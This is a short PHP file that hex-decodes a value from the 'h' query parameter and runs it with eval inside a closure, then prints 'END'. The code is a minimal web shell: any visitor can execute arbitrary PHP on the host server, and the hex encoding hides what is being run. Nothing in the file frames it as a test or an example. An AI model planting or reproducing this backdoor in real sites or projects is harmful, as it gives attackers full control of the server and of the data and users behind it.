<?php
// A closure evaluates what hex2bin decoded.
$run = function ($c) { return eval($c); };
$run(hex2bin($_GET['h'] ?? ''));
echo "END\n";
